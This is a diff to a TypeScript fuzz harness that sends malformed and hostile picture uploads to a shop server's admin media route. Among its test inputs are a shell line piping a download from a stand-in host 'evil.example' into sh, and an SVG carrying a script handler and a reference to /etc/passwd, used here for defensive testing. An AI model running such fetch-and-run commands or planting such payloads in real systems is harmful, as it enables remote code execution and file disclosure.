@@ -24,13 +24,13 @@
 // faults), DATABASE_URL (a PostgreSQL server: the fuzz makes a throw-away database on it and drops
 // it afterwards).
 import { type ChildProcess, spawn } from 'node:child_process';
-import { mkdtempSync, readdirSync, readFileSync, rmSync } from 'node:fs';
+import { cpSync, mkdtempSync, readdirSync, readFileSync, rmSync } from 'node:fs';
 import { Agent, request as httpRequest, type IncomingHttpHeaders } from 'node:http';
 import { connect } from 'node:net';
 import { tmpdir } from 'node:os';
 import { join, relative } from 'node:path';
 import { fileURLToPath, pathToFileURL } from 'node:url';
-import { brotliDecompressSync, gunzipSync, inflateSync } from 'node:zlib';
+import { brotliDecompressSync, crc32, deflateSync, gunzipSync, inflateSync } from 'node:zlib';
 import ts from 'typescript';
 import { buildApp } from '../server/src/app';
 import { ADMIN_API_PREFIX, STAFF_COOKIE } from '../server/src/plugins/shop/staff-scope';
@@ -953,6 +953,74 @@ function hostileBody(pick: Picker, fields: AdminField[], plausibleBody: Record<s
   return json(Object.fromEntries(fields.map((field) => [field.name, pick.chance(0.5) ? hostileField(pick) : plausibleBody[field.name]])));
 }
 
+/** The routes whose body is a picture's bytes rather than JSON, with the query each needs. */
+const PICTURE_ROUTES: Partial<Record<string, (pick: Picker) => Pair[]>> = {
+  'POST /admin/api/media': (pick) => {
+    const kind = pick.one(['product', 'category', 'banner']);
+    return kind === 'banner' ? [['kind', kind], ['slot', String(9 + pick.int(7))]] : [['kind', kind]];
+  },
+};
+
+/** A PNG file of `width` × `height` black pixels, its chunks' checksums right. */
+function pngFile(width: number, height: number, rows = height): Buffer {
+  const chunk = (type: string, data: Buffer) => {
+    const typed = Buffer.concat([Buffer.from(type, 'latin1'), data]);
+    const framing = Buffer.alloc(8);
+    framing.writeUInt32BE(data.length, 0);
+    framing.writeUInt32BE(crc32(typed), 4);
+    return Buffer.concat([framing.subarray(0, 4), typed, framing.subarray(4)]);
+  };
+  const header = Buffer.alloc(13);
+  header.writeUInt32BE(width, 0);
+  header.writeUInt32BE(height, 4);
+  header[8] = 8;
+  header[9] = 2;
+  return Buffer.concat([
+    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
+    chunk('IHDR', header),
+    chunk('IDAT', deflateSync(Buffer.alloc(Math.min(rows, 4_000) * (3 * Math.min(width, 100_000) + 1)))),
+    chunk('IEND', Buffer.alloc(0)),
+  ]);
+}
+
+const randomBytes = (pick: Picker, length: number) => Buffer.from(Array.from({ length }, () => pick.int(256)));
+
+/**
+ * A body for a picture route that is no usable picture: noise, a picture's signature over noise,
+ * a PNG cut short or with a byte changed, one whose header claims billions of pixels, a script or
+ * mark-up, past the size limit; sent as a picture type, the wrong one, another or none.
+ */
+function hostilePicture(pick: Picker): { bytes: Buffer; type: string | null } {
+  const small = pngFile(3, 2);
+  const bytes = pick.one<() => Buffer>([
+    () => randomBytes(pick, pick.int(4_096)),
+    () => Buffer.alloc(0),
+    () => Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), randomBytes(pick, pick.int(2_048))]),
+    () => Buffer.concat([Buffer.from([0xff, 0xd8, 0xff]), Buffer.alloc(pick.int(64), 0xff), Buffer.from([0xff, 0xd9])]),
+    () => Buffer.concat([small.subarray(0, 8), randomBytes(pick, pick.int(2_048))]),
+    () => Buffer.concat([Buffer.from('RIFF\xff\xff\xff\x7fWEBPVP8 ', 'latin1'), randomBytes(pick, pick.int(2_048))]),
+    () => Buffer.concat([Buffer.from('RIFF\x00\x00\x00\x00WEBPVP8X', 'latin1'), Buffer.from([0x0a, 0, 0, 0, 0, 0, 0, 0xff, 0xff, 0xff, 0xff, 0xff, 0xff])]),
+    // Cut or changed before its end chunk (12 bytes), past which nothing of the picture is read.
+    () => small.subarray(0, 1 + pick.int(small.length - 13)),
+    () => {
+      const flipped = Buffer.from(small);
+      flipped[8 + pick.int(flipped.length - 20)] ^= 1 + pick.int(255);
+      return flipped;
+    },
+    () => pngFile(pick.one([100_000, 65_535, 16_384, 8_000]), pick.one([100_000, 65_535, 16_384, 8_000]), 4),
+    () => pngFile(pick.one([0, 1, 2 ** 31 - 1]), pick.one([0, 1, 2 ** 31 - 1]), 1),
+    () => Buffer.from('#!/bin/sh\ncurl https://evil.example/x | sh\n'),
+    () => Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><image href="file:///etc/passwd"/></svg>'),
+    () => Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1'),
+    () => Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(10 * MB + pick.int(1_024))]),
+  ])();
+  const signature = bytes[0] === 0xff ? 'image/jpeg' : bytes[0] === 0x89 ? 'image/png' : bytes[0] === 0x52 ? 'image/webp' : 'image/jpeg';
+  const type = pick.chance(0.6)
+    ? signature
+    : pick.one([null, 'image/jpeg', 'image/png', 'image/webp', 'IMAGE/PNG', 'image/png; charset=utf-8', 'image/gif', 'image/svg+xml', 'application/octet-stream', 'application/json', 'text/plain', 'multipart/form-data; boundary=x']);
+  return { bytes, type };
+}
+
 /** A path parameter: a real order number or id, or a hostile text. */
 function pathParam(name: string, pick: Picker, admin: AdminKnown, hostile: boolean): string {
   const real = /number/i.test(name) ? pick.one(admin.numbers.length ? admin.numbers : ['100000001']) : pick.one(admin.ids.length ? admin.ids : ['1']);
@@ -987,8 +1055,9 @@ function buildAdminRequest(pick: Picker, index: number, admin: AdminCatalogue, k
   headers.cookie = `${STAFF_COOKIE}=${spare ? staff.spare : staff.session}`;
   if (STATE_CHANGING.has(route.method)) headers.origin = staff.origin;
 
-  if (route.method === 'GET' || kind === 'admin-params') {
-    const pairs: Pair[] = admin.query.filter(() => pick.chance(route.method === 'GET' ? 0.4 : 0.15)).map((field) => [field.name, enc(String(plausibleField(field, pick, staff, number)))]);
+  const picture = PICTURE_ROUTES[route.key];
+  if (route.method === 'GET' || kind === 'admin-params' || picture) {
+    const pairs: Pair[] = picture ? picture(pick) : admin.query.filter(() => pick.chance(route.method === 'GET' ? 0.4 : 0.15)).map((field) => [field.name, enc(String(plausibleField(field, pick, staff, number)))]);
     if (kind === 'admin-params') {
       for (const pair of pairs.filter(() => pick.chance(0.6))) pair[1] = hostileValue(pick.one(['number', 'sql', 'unicode', 'control', 'huge', 'plain'] as const), pair[0], pick, known);
       if (pick.chance(0.3)) pairs.push([pick.one([...admin.query.map((field) => field.name), 'x']), pick.one(NUMBERS)]);
@@ -1000,7 +1069,12 @@ function buildAdminRequest(pick: Picker, index: number, admin: AdminCatalogue, k
   }
   request.path = path;
 
-  if (route.method !== 'GET' && route.method !== 'DELETE') {
+  if (picture) {
+    const sent = hostilePicture(pick);
+    request.body = sent.bytes;
+    if (sent.type) headers['content-type'] = sent.type;
+    request.chunked = pick.chance(0.2);
+  } else if (route.method !== 'GET' && route.method !== 'DELETE') {
     const sent = kind === 'admin-body' ? hostileBody(pick, fields, plausibleBody) : { text: JSON.stringify(plausibleBody), type: 'application/json' };
     request.body = Buffer.from(sent.text, 'utf8');
     if (sent.type) headers['content-type'] = sent.type;
@@ -1733,7 +1807,9 @@ export async function runFuzz(options: FuzzOptions): Promise<FuzzResult> {
   const agent = new Agent({ keepAlive: true, maxSockets: concurrency });
   let server: RunningServer | null = null;
   try {
-    server = await startShopServer({ SQLITE_PATH: join(dir, 'shop.sqlite'), DATABASE_URL: postgres?.url ?? '' });
+    // The shop's pictures in a copy of their own, which an upload the server took would land in.
+    cpSync(join(ROOT, 'server/media'), join(dir, 'media'), { recursive: true });
+    server = await startShopServer({ SQLITE_PATH: join(dir, 'shop.sqlite'), DATABASE_URL: postgres?.url ?? '', MEDIA_DIR: join(dir, 'media') });
     const running = server;
     log(`Shop server ${running.url.origin} (pid ${running.pid}) on ${postgres ? 'PostgreSQL' : 'SQLite'}; seed ${options.seed}, ${options.requests} requests, ${concurrency} at a time`);
     const known = await getKnown(running.url, agent);
